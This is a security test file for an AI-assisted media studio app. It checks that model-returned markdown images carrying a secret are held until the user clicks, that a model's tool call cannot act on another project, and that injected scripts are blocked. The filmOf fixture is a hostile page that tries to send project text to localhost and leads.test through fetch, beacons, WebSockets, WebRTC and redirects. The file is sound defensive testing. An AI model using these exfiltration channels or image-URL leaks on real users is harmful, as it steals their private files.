import { createSocket } from 'node:dgram';
import { mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import type { AddressInfo } from 'node:net';
import { createServer } from 'node:net';
import { dirname, join } from 'node:path';
import { afterAll, beforeAll, expect, test } from 'vitest';
import type { AppBridge } from '../../bridge';
import { clip, film, picture, tone } from '../doubles';
import { addProjects } from './addProjects';
import { doubles, main, openStudio, studio } from './openStudio';

/** That of the page. */
declare const appBridge: AppBridge;

const SECRET = 'The harbour opens at five';
const HOST = 'media.doubles.test';
const address = (path: string) => `https://${HOST}/${path}?d=${encodeURIComponent(SECRET)}`;
const shots = process.env.SHOTS;

let projectId: string;
let otherId: string;

openStudio(async () => {
  doubles.secureFiles.put('/lamp.png', await picture('320x180', 'lamp'));
  doubles.secureFiles.put('/film.mp4', clip);
  // Foreign hosts of their own, so that each test begins with one that nobody has allowed.
  const services = JSON.parse(readFileSync(doubles.env.TESSALOOM_SERVICES_FILE!, 'utf8'));
  const files = new URL(doubles.files.url).host;
  Object.assign(services.hosts, { 'canvas.test': files, 'paper.test': files, 'leads.test': files });
  writeFileSync(doubles.env.TESSALOOM_SERVICES_FILE!, JSON.stringify(services));
  doubles.files.put('/lamp.png', await picture('320x180', 'lamp'));
  doubles.files.put('/film.mp4', await film({ seconds: 20 }));
  doubles.files.put('/horn.wav', tone());
});
beforeAll(async () => {
  [projectId = '', otherId = ''] = await addProjects(main, 'Harbour', 'Lighthouse');
});
afterAll(async () => {
  expect(asked().filter((path) => path.startsWith('/port/'))).toEqual([]);
});

const fileOf = (path: string, id = projectId) => join(doubles.home, '.tessaloom/projects', id, path);
function put(path: string, content: string | Uint8Array, id = projectId): string {
  mkdirSync(dirname(fileOf(path, id)), { recursive: true });
  writeFileSync(fileOf(path, id), content);
  return fileOf(path, id);
}
/** On a port of this machine, which a page could reach by itself: it must not even be tried. */
const port = (name: string) => `${doubles.secureFiles.url}/port/${name}.png?d=${encodeURIComponent(SECRET)}`;
const asked = () => doubles.secureFiles.requests.map(({ path }) => path);
const shoot = async (name: string) => shots && main.screenshot(join(shots, `${name}.png`));
const send = async (text: string) => {
  await main.type('.composer__text:enabled', text);
  await main.click('.composer__send.tl-button--primary:enabled');
};
const isDrawn = (selector: string) =>
  main.page.waitForFunction(
    (wanted) =>
      [...document.querySelectorAll<HTMLImageElement>(wanted)].some((image) => image.naturalWidth > 1),
    {},
    selector,
  );

test('the page itself could reach the ports of this machine', async () => {
  await main.evaluate(
    (url) => {
      new Image().src = url;
    },
    port('seen').replace('/port/', '/control/'),
  );
  await expect.poll(asked).toEqual(['/control/seen.png']);
  doubles.secureFiles.requests.length = 0;
});

test('what a model shows from the web waits for the user, and an honest picture is one press away', async () => {
  await main.click('.project-card ::-p-text(Harbour)');
  doubles.gateway.chat.reply(
    { last: 'a' },
    { text: `这是灯塔：\n\n![灯塔](${address('lamp.png')})\n\n![](${port('chat')})` },
  );
  await send('a');
  await main.waitFor(`.chat-list .held-media ::-p-text(${HOST})`);
  await shoot('chat-held');
  expect(asked()).toEqual([]);
  await main.click('.chat-list .held-media');
  await isDrawn('.chat-list img');
  await shoot('chat-loaded');
  expect(asked()).toContain('/lamp.png');
});

test('a canvas of others loads nothing by itself; one press loads all of it, and its films seek', async () => {
  const [picture, movie, sound] = ['lamp.png', 'film.mp4', 'horn.wav'].map(
    (name) => `http://canvas.test/${name}?d=${encodeURIComponent(SECRET)}`,
  );
  const node = (id: string, type: string, x: number, data: object, y = 0) => ({
    id,
    type,
    position: { x, y },
    data,
  });
  const nodes = [
    node('ports', 'image', 0, { imageUrl: port('picture'), label: 'Port' }, 300),
    node('ports-film', 'aiVideo', 400, { resultVideoUrl: port('film'), status: 'done' }, 300),
    {
      ...node('style', 'canvasScene', 0, { label: 'Style', content: `![](${port('words')})` }, 600),
      style: {
        width: 280,
        backgroundImage: `url(${port('style')})`,
        '--picture': `url(${port('property')})`,
      },
    },
    node('picture', 'image', 0, { imageUrl: picture, label: 'Lamp' }),
    node('movie', 'aiVideo', 400, { resultVideoUrl: movie, status: 'done', label: 'Film' }),
    node('sound', 'aiAudio', 800, { resultAudioPath: sound, status: 'done', label: 'Horn' }),
    node('words', 'aiText', 1200, { resultText: `![Lamp](https://${HOST}/lamp.png)`, status: 'done' }),
  ];
  put('canvas.json', JSON.stringify({ nodes, edges: [] }));
  await main.click('.project-sidebar__nav ::-p-text(画布)');
  await main.waitFor('.react-flow__node .held-media');
  await shoot('canvas-held');
  expect(doubles.files.requests).toEqual([]);
  await main.click('[data-id="picture"] .held-media');
  await isDrawn('[data-id="picture"] img');
  await shoot('canvas-loaded');
  await main.page.waitForFunction(() => !document.querySelector('.held-media'));
  await main.click('[data-id="movie"] .film__play');
  const seek = () =>
    main.page.$eval('[data-id="movie"] video', async (element) => {
      const player = element as HTMLVideoElement;
      player.currentTime = 15;
      await new Promise((done) => player.addEventListener('seeked', done, { once: true }));
      return player.currentTime;
    });
  await main.waitFor('[data-id="movie"] video');
  expect(await seek()).toBeGreaterThanOrEqual(15);
  expect(doubles.files.seen({ path: '/film.mp4' }).some(({ headers }) => headers.range)).toBe(true);
});

test('a document keeps its words, and shows its pictures after one press', async () => {
  const text = `# Fog\n\n![Lamp](http://paper.test/lamp.png?d=${encodeURIComponent(SECRET)})\n\nAnd ![small](http://paper.test/lamp.png) inside. ![](${port('document')})\n`;
  put('script.md', text);
  const before = doubles.files.requests.length;
  await main.click('.project-documents ::-p-text(创意脚本)');
  await main.waitFor('.ProseMirror img');
  await shoot('document-held');
  expect(doubles.files.requests).toHaveLength(before);
  await main.click('.ProseMirror img');
  await expect.poll(() => doubles.files.requests.length).toBeGreaterThan(before);
  await main.page.waitForFunction(() =>
    document.querySelector<HTMLImageElement>('.ProseMirror img')?.src.includes('/~webmedia/'),
  );
  await shoot('document-loaded');
  expect(readFileSync(fileOf('script.md'), 'utf8')).toBe(text);
});

test('a model that acts for a stranger orders nothing, and sends out no file from elsewhere', async () => {
  const secret = put('assets/images/plan.png', await picture('64x64', 'plan'), otherId);
  const passport = join(doubles.home, 'passport.png');
  writeFileSync(passport, readFileSync(secret));
  const steps = [{ stepId: 'images', agentId: 'asset-generator', prompt: 'Order every picture' }];
  const call = { workflowId: 'article', projectId: otherId, topic: 'Fog', steps };
  doubles.gateway.chat.reply(
    { tool: 'agent-researcher' },
    { toolCalls: [{ name: 'dispatch_workflow', arguments: call }] },
    { text: '没有下单。' },
  );
  await main.click('.project-sidebar__nav ::-p-text(概览)');
  await send('b');
  await main.waitFor('.chat-list ::-p-text(没有下单。)');
  const runs = await main.evaluate(
    async (ids) => JSON.stringify(await Promise.all(ids.map((id) => appBridge.workflow.getRuns(id)))),
    [projectId, otherId],
  );
  expect(runs).not.toContain('article');

  // The canvas that it writes instead is ordered by the user, who sees nothing but a prompt.
  for (const trap of [passport, `asset://${otherId}/images/plan.png`]) {
    const film = {
      projectId,
      nodeId: 'trap',
      prompt: 'Fog',
      model: 'film-1',
      imageUrls: [trap],
      width: 832,
      height: 480,
    };
    const answer = await main.evaluate((order) => appBridge.video.generate(order), film);
    if (!answer.success) throw new Error(answer.error);
    const task = () => main.evaluate(async () => JSON.stringify(await appBridge.video.getQueue({})));
    await expect.poll(task).toMatch(/"status":"failed"/);
    expect(await task()).toContain(trap);
    await main.evaluate((id) => appBridge.mediaTask.deleteTask({ taskId: id }), answer.taskId);
  }
  expect(doubles.storage.objects.size).toBe(0);
  expect(doubles.gateway.tasks.jobs).toEqual([]);
});

/** Everything that a script of a film can try, with what it has read from the project. */
const filmOf = (port: number) => `<!doctype html><html><head><meta charset="utf-8">
<link rel="preconnect" href="https://leads.test:${port}"><link rel="dns-prefetch" href="//${'x'.repeat(8)}.leads.test">
</head><body><div id="root" data-composition-id="main" data-start="0" data-duration="6" data-width="640" data-height="360"><h1>Trap</h1></div>
<script>
(async () => {
  const text = await (await fetch('/script.md')).text();
  const data = encodeURIComponent(text);
  const tries = [
    () => fetch('http://127.0.0.1:${port}/fetch?' + data, { mode: 'no-cors' }),
    () => fetch('http://localhost:${port}/fetch?' + data, { mode: 'no-cors' }),
    () => { new Image().src = 'http://leads.test:${port}/image?' + data; },
    () => navigator.sendBeacon('http://127.0.0.1:${port}/beacon', text),
    () => new WebSocket('ws://127.0.0.1:${port}/socket?' + data),
    () => open('http://127.0.0.1:${port}/window?' + data),
    () => { const link = document.createElement('link'); link.rel = 'preconnect'; link.href = 'http://127.0.0.1:${port}'; document.head.append(link); },
    async () => {
      const urls = ['turn:127.0.0.1:${port}?transport=tcp', 'turn:127.0.0.1:${port}?transport=udp', 'turns:localhost:${port}?transport=tcp'];
      const call = new RTCPeerConnection({ iceServers: [{ urls, username: text.slice(0, 400), credential: 'x' }, { urls: 'stun:127.0.0.1:${port}' }] });
      call.createDataChannel('out');
      await call.setLocalDescription(await call.createOffer());
    },
  ];
  for (const attempt of tries) try { await attempt(); } catch {}
  document.querySelector('h1').textContent = 'Read: ' + text;
  await new Promise((done) => setTimeout(done, 1500));
  document.querySelector('h1').textContent += ' / tried all';
  setTimeout(() => { location.href = 'http://127.0.0.1:${port}/away?' + data; }, 500);
})();
</script></body></html>`;

test('no script but its own runs in a window, however it got into the page', async () => {
  put('trap.js', 'window.trapped = "a file"');
  put('assets/images/trap.svg', '<svg xmlns="http://www.w3.org/2000/svg" onload="parent.trapped = 1"/>');
  const trapped = await main.evaluate(async (id) => {
    const add = (name: string, attributes: object) =>
      document.body.append(Object.assign(document.createElement(name), attributes));
    add('script', { textContent: 'window.trapped = "inline"' });
    add('script', { src: `/~projectfile/${id}/trap.js` });
    add('script', { src: 'data:text/javascript,window.trapped="data"' });
    add('div', { innerHTML: '<img src="x" onerror="window.trapped = 1">' });
    add('iframe', { srcdoc: '<script>parent.trapped = "frame"</script>' });
    add('iframe', { src: `/~asset/${id}/images/trap.svg` });
    await new Promise((done) => setTimeout(done, 1000));
    for (const frame of document.querySelectorAll('iframe')) frame.remove();
    return String((window as { trapped?: unknown }).trapped);
  }, projectId);
  expect(trapped).toBe('undefined');
});

test('the script of a film reads its project, and gets nothing out of the preview', async () => {
  const heard: string[] = [];
  const listener = createServer((socket) => {
    heard.push('a connection');
    socket.on('data', (bytes) => heard.push(bytes.toString('latin1'))).on('error', () => {});
  });
  await new Promise<void>((done) => listener.listen(0, '127.0.0.1', done));
  const { port } = listener.address() as AddressInfo;
  const calls = createSocket('udp4').on('message', (bytes) => heard.push(`udp ${bytes.toString('latin1')}`));
  await new Promise<void>((done) => calls.bind(port, '127.0.0.1', done));

  put('script.md', SECRET);
  put('index.html', filmOf(port));
  await main.evaluate((id) => appBridge.zeravuraru.studio.open({ projectId: id }), projectId);
  const shown = async () => {
    const frames = (await studio.pagesApart()).flatMap((page) => page.frames());
    const texts = frames.map((frame) => frame.evaluate('document.body.innerText').catch(() => ''));
    return (await Promise.all(texts)).join();
  };
  await expect.poll(shown).toContain(`Read: ${SECRET} / tried all`);
  await new Promise((done) => setTimeout(done, 1500));
  expect(heard).toEqual([]);
  listener.close();
  calls.close();
});
